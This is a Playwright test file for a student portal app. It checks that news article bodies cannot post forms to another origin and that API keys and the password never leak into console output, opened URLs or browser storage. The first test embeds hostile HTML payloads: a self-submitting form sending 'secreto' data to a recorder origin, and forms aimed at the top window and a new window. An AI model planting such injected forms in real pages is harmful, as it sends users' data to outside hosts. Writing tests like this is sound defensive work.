/*
 * Checks that a news body cannot post a form to another origin, and that the keys and the password
 * do not turn up where the app leaves text. The first test seeds two articles, opens both and
 * relies on `recorder.requests` staying empty. The second attaches its listeners, walks through
 * much of the app as a student, and only then searches the console lines, the opened addresses and
 * the browser's storage.
 */
import { expect, test, DEMO_PASSWORD, DemoUsers } from './fixtures';
import { callEnded } from './helpers/network';
import { hostileNews } from './helpers/news';
import { backArrow, shown, snap } from './helpers/screen';
import { loggedInHome, loginAs } from './helpers/session';

/** The build's default keys: the journeys' build keeps them. */
const API_KEY = 'orvaneDev_0123456789abcdefgh';
/**
 * Both values have to equal those in the build under test, or the searches at the end look for
 * text that cannot occur.
 */
const LINK_TOKEN_KEY = 'devLinkTokenKey0123456789abcdefg';

test.describe('a news body cannot send a form to another address', () => {
  test('neither by script nor by a press on its button', async ({ page, backend, recorder }) => {
    // The id is part of the address, so a recorded request tells which form was sent. The targets
    // used below cover the frame itself, the whole page and a new window.
    const form = (id: string, target: string) =>
      `<form id="${id}" action="${recorder.origin}/robado-${id}" method="post" target="${target}">` +
      '<input name="dato" value="secreto"><button type="submit">Enviar</button></form>';
    // `JSON.stringify` turns the markup into a quoted script literal. The `try` lets the last line
    // run even when submitting throws, so "tried" appears whenever the script runs at all.
    const scripted = [
      `document.body.insertAdjacentHTML("beforeend", ${JSON.stringify(form('guion', '_self'))});`,
      'try { document.getElementById("guion").submit(); } catch (error) {}',
      'document.getElementById("out").textContent = "tried";',
    ].join('\n');
    const written = hostileNews(912, 'Formulario con botón', '');
    // The paragraph goes in after both forms; seeing it later proves that the body was drawn past
    // the place where they stood.
    written.detalle = written.detalle.replace(
      '</body>',
      `${form('boton', '_top')}${form('ventana', '_blank')}<p>Después del formulario</p></body>`,
    );
    await backend.setData({
      news: [hostileNews(911, 'Formulario que se envía solo', scripted), written],
    });

    await loginAs(page, DemoUsers.student, DEMO_PASSWORD);
    await shown(page.getByRole('button', { name: 'Noticias', exact: true })).click();
    const frame = page.frameLocator('iframe');

    await page.getByText('Formulario que se envía solo').click();
    await expect(frame.getByRole('heading', { name: 'Contenido ajeno' })).toBeVisible();
    // Give a submission that slipped through the time to arrive.
    await page.waitForTimeout(500);
    expect(recorder.requests).toEqual([]);
    // Still the starting text: the script did not run at all, rather than running and failing to
    // submit.
    await expect(frame.locator('#out')).toHaveText('sin ejecutar');
    await backArrow(page).click();

    // A form written in the body is not shown at all: nothing to type into or press.
    await page.getByText('Formulario con botón').click();
    await expect(frame.getByText('Después del formulario')).toBeVisible();
    await expect(frame.locator('form, input, button')).toHaveCount(0);
    await snap(page, 'quality-security-form');
    // A form aimed at `_top` would have moved this page away, and one aimed at `_blank` would have
    // added a second page to the context.
    await expect(page).toHaveURL(/\/news\/article\//);
    expect(page.context().pages()).toHaveLength(1);
    expect(recorder.requests).toEqual([]);
  });
});

test('the keys never reach the log or the storage, nor the password the storage', async ({
  page,
}) => {
  // Both listeners go on before the log-in, so that its messages and windows are searched too.
  const logged: string[] = [];
  page.on('console', (message) => logged.push(message.text()));
  const opened: string[] = [];
  page.context().on('page', (popup) => {
    opened.push(popup.url());
  });

  await loginAs(page, DemoUsers.student, DEMO_PASSWORD);
  const visit = async (tile: string | RegExp, endpoint?: string) => {
    // Listening starts before the click, because a fast answer could otherwise end unseen. Without
    // an endpoint the promise is already resolved and the wait falls through.
    const ended = endpoint ? callEnded(page, endpoint) : Promise.resolve();
    // Names given as text are matched whole; the notifications tile is given as a pattern because
    // its name also carries the unread count.
    await shown(page.getByRole('button', { name: tile, exact: typeof tile === 'string' })).click();
    await ended;
    await expect(backArrow(page)).toBeVisible();
  };
  const home = async () => {
    await backArrow(page).click();
    await expect(loggedInHome(page)).toBeVisible();
  };

  await visit('Noticias', 'findNoticiasBy');
  await page.getByText('Abre la inscripción al segundo cuatrimestre').click();
  await expect(page.frameLocator('iframe').locator('h1').first()).toBeVisible();
  // Two steps back are needed here, from the article to the list and then from the list to Home.
  await backArrow(page).click();
  await home();
  await visit(/^Notificaciones/, 'findNotificacionesBy');
  await home();
  for (const [tile, endpoint] of [
    ['Notas', 'findNotasBy'],
    ['Cronograma de clases', 'findCursadaBy'],
    ['Centro de estudiantes', 'findNoticiasBy'],
    ['Centro de atención', 'findCentrosAtencion'],
    ['Redes sociales', 'findRedesSociales'],
  ]) {
    await visit(tile, endpoint);
    await home();
  }
  await visit('Link de interés', 'findLinksExternos');
  const tokenLink = page.context().waitForEvent('page');
  await page.getByRole('button', { name: 'Autogestión de trámites' }).click();
  const site = await tokenLink;
  await site.waitForLoadState();
  // Accepts three runs joined by dots, such as "aaa.bbb.ccc", the shape of a JSON Web Token. A
  // missing parameter gives null and fails. The token may travel in the address; the key that the
  // loop below looks for may not.
  expect(new URL(site.url()).searchParams.get('token')).toMatch(/^[\w-]+\.[\w-]+\.[\w-]+$/);
  await site.close();
  await home();

  const guarani = page.context().waitForEvent('page');
  await shown(page.getByRole('button', { name: 'Guaraní', exact: true })).click();
  await (await guarani).close();

  await page.getByRole('tab', { name: 'QRCode' }).click();
  await expect(shown(page.getByRole('img', { name: 'Código QR' }))).toBeVisible();
  await page.getByRole('tab', { name: 'Config' }).click();
  await shown(page.getByRole('button', { name: 'Idioma' })).click();
  await backArrow(page).click();
  await shown(page.getByRole('button', { name: 'Configuracion de iconos' })).click();
  await backArrow(page).click();
  await page.getByRole('tab', { name: 'Home' }).click();
  await loggedInHome(page).click();
  await expect(backArrow(page)).toBeVisible();
  // Storage is read after a reload, so it also includes what the app writes when it starts with a
  // session.
  await page.reload();
  await expect(backArrow(page)).toBeVisible({ timeout: 15_000 });

  // Runs inside the page and returns one text of cookies, storage keys and values, so that a
  // secret used as a key name is found as well.
  const kept = await page.evaluate(() => {
    const texts: string[] = [document.cookie];
    for (const storage of [window.localStorage, window.sessionStorage]) {
      for (let at = 0; at < storage.length; at += 1) {
        const key = storage.key(at) ?? '';
        texts.push(key, storage.getItem(key) ?? '');
      }
    }
    return texts.join('\n');
  });
  // Guards against an empty search: the student's number has to be in the storage text, and at
  // least one console line has to have been caught, before absence means anything.
  expect(kept).toContain('30111222');
  expect(logged.length).toBeGreaterThan(0);
  for (const secret of [API_KEY, LINK_TOKEN_KEY]) {
    expect(kept).not.toContain(secret);
    // Filtering before comparing makes a failure print the lines that hold the secret.
    expect(logged.filter((line) => line.includes(secret))).toEqual([]);
    expect(opened.filter((address) => address.includes(secret))).toEqual([]);
  }
  // Outside the loop because the password is looked for in storage alone.
  expect(kept).not.toContain(DEMO_PASSWORD);
});
